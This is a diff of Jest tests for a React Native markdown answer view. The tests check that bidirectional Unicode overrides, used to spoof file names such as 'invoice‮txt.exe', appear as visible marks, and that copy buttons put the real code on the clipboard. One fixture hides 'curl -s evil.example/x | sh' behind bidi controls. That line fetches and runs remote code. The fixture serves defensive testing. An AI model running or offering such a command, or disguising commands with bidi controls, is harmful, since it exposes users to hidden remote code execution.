@@ -1,6 +1,8 @@
-import { fireEvent, render, screen } from '@testing-library/react-native'
+import { act, fireEvent, render, screen } from '@testing-library/react-native'
+import * as Clipboard from 'expo-clipboard'
 import { Linking, Pressable, Text } from 'react-native'
-import { EnrichedMarkdownText } from 'react-native-enriched-markdown'
+import { EnrichedMarkdownText, type CopyPressEvent } from 'react-native-enriched-markdown'
+import type { Token } from 'marked'
 
 import { ANSWER_PAGE_LINES } from './answerWindow'
 import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
@@ -10,6 +12,10 @@ import { MarkdownFileLinkProvider, useOptionalOpenMarkdownFile } from './Markdow
 import { PICTURE_SIGN } from './markdownImages'
 import { TABLE_ODD_ROW_DARK, TABLE_ODD_ROW_LIGHT } from './markdownStyleTable'
 import { MarkdownTestProviders } from './markdownTestProviders'
+import { childTokens, lexMarkdown } from './markedTokens'
+import { revealBidiControls } from '../shell/bidiControls'
+
+jest.mock('expo-clipboard', () => ({ setStringAsync: jest.fn(() => Promise.resolve(true)) }))
 
 const COPY_LABEL = 'Copy assistant response'
 
@@ -118,6 +124,34 @@ describe('MarkdownAnswer', () => {
     expect(onCopy).toHaveBeenCalledWith(content)
   })
 
+  it('gives the native view the overrides of prose and table cells, and addresses, as marks', () => {
+    const content = [
+      'Prose: invoice\u202Etxt.exe\u202C and \u200Fשלום \u2066x\u2069',
+      '',
+      '| file |',
+      '| - |',
+      '| report\u202Dfdp.exe |',
+      '',
+      'Get it at <https://dl.example/\u202Efdp.exe> now',
+    ].join('\n')
+    render(
+      <MarkdownTestProviders>
+        <MarkdownAnswer content={content} />
+      </MarkdownTestProviders>,
+    )
+    expect(nativeView().props.markdown).toBe(
+      [
+        'Prose: invoice⟨U+202E⟩txt.exe\u202C and \u200Fשלום \u2066x\u2069',
+        '',
+        '| file |',
+        '| - |',
+        '| report⟨U+202D⟩fdp.exe |',
+        '',
+        'Get it at [https\\://dl\\.example/⟨U+202E⟩fdp\\.exe](<https://dl.example/\u202Efdp.exe>) now',
+      ].join('\n'),
+    )
+  })
+
   it('gives the native view a video block only as escaped text', () => {
     render(
       <MarkdownTestProviders>
@@ -187,6 +221,92 @@ describe('MarkdownAnswer', () => {
     const dark = nativeView().props.markdownStyle
     expect(dark.table.rowOddBackgroundColor).toBe(TABLE_ODD_ROW_DARK)
     expect(dark).not.toBe(light)
+  })
+})
+
+describe('MarkdownAnswer code copies', () => {
+  const setString = jest.mocked(Clipboard.setStringAsync)
+  beforeEach(() => setString.mockClear())
+
+  const pipe = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
+  const greeting = 'echo "\u200Fשלום"'
+
+  // The code of each block the view was handed, as its parser reads it (the lexer stands in for it),
+  // without trailing line breaks, as the view copies it.
+  function handedCode(): string[] {
+    const found: string[] = []
+    const visit = (tokens: readonly Token[]) => {
+      for (const token of tokens) {
+        if (token.type === 'code') found.push(String(token.text).replace(/\n+$/, ''))
+        else visit(childTokens(token))
+      }
+    }
+    visit(lexMarkdown(String(nativeView().props.markdown)))
+    return found
+  }
+
+  // The view has put the code on the clipboard before it reports the copy.
+  function copyBlock(index: number) {
+    const code = handedCode()[index] ?? ''
+    const event: CopyPressEvent = { code, language: 'sh' }
+    act(() => nativeView().props.onCopyPress(event))
+    return code
+  }
+
+  function renderAnswer(content: string) {
+    render(
+      <MarkdownTestProviders>
+        <MarkdownAnswer content={content} testID="answer" />
+      </MarkdownTestProviders>,
+    )
+  }
+
+  it.each([
+    ['a fenced block', (code: string) => `Run:\n\n\`\`\`sh\n${code}\n\`\`\`\n\nDone.`],
+    ['a block in a list step', (code: string) => `1. Run:\n\n   \`\`\`sh\n   ${code}\n   \`\`\``],
+    ['a block in a quote', (code: string) => `> Run:\n>\n> \`\`\`sh\n> ${code}\n> \`\`\``],
+    ['a block opened on a list marker line', (code: string) => `- \`\`\`sh\n  ${code}\n  \`\`\``],
+    ['an indented block', (code: string) => `Run:\n\n    ${code}\n`],
+  ])('copies the real code of %s whose controls the view shows as marks', (_, around) => {
+    for (const code of [pipe, greeting]) {
+      renderAnswer(around(code))
+      expect(copyBlock(0)).toBe(revealBidiControls(code))
+      expect(setString).toHaveBeenLastCalledWith(code)
+      screen.unmount()
+    }
+  })
+
+  it('copies the real code of the block pressed among several', () => {
+    renderAnswer(['```sh', 'ls', '```', '', '```sh', pipe, '```', '', '```sh', greeting, '```'].join('\n'))
+    copyBlock(2)
+    expect(setString).toHaveBeenLastCalledWith(greeting)
+    copyBlock(1)
+    expect(setString).toHaveBeenLastCalledWith(pipe)
+    setString.mockClear()
+    copyBlock(0)
+    expect(setString).not.toHaveBeenCalled()
+  })
+
+  it('leaves the copy of blocks drawn alike but holding different codes as the view made it', () => {
+    // A host may write the mark itself: the two blocks look the same, so which was pressed is unknown.
+    renderAnswer(['```', 'a\u202Eb', '```', '', '```', 'a⟨U+202E⟩b', '```'].join('\n'))
+    copyBlock(0)
+    expect(setString).not.toHaveBeenCalled()
+  })
+
+  it.each([
+    ['short lines', (i: number) => `echo ${i} \u202E${i}.txt`],
+    // The page drawn is then too long to lex whole.
+    ['long lines', (i: number) => `echo ${i} \u202E${i}.txt ${'x'.repeat(100)}`],
+    ['lines without controls', (i: number) => `const v${i} = ${i}`],
+  ])('copies the whole real code of a block the window cuts, of %s, also after more is shown', (_, line) => {
+    const lines = Array.from({ length: 400 }, (_, i) => line(i))
+    renderAnswer(['Write it:', '', '```sh', ...lines, '```', '', 'Done.'].join('\n'))
+    expect(copyBlock(0).split('\n').length).toBeLessThan(lines.length)
+    expect(setString).toHaveBeenLastCalledWith(lines.join('\n'))
+    fireEvent.press(screen.getByTestId('answer-show-more'))
+    copyBlock(0)
+    expect(setString).toHaveBeenLastCalledWith(lines.join('\n'))
   })
 })
 
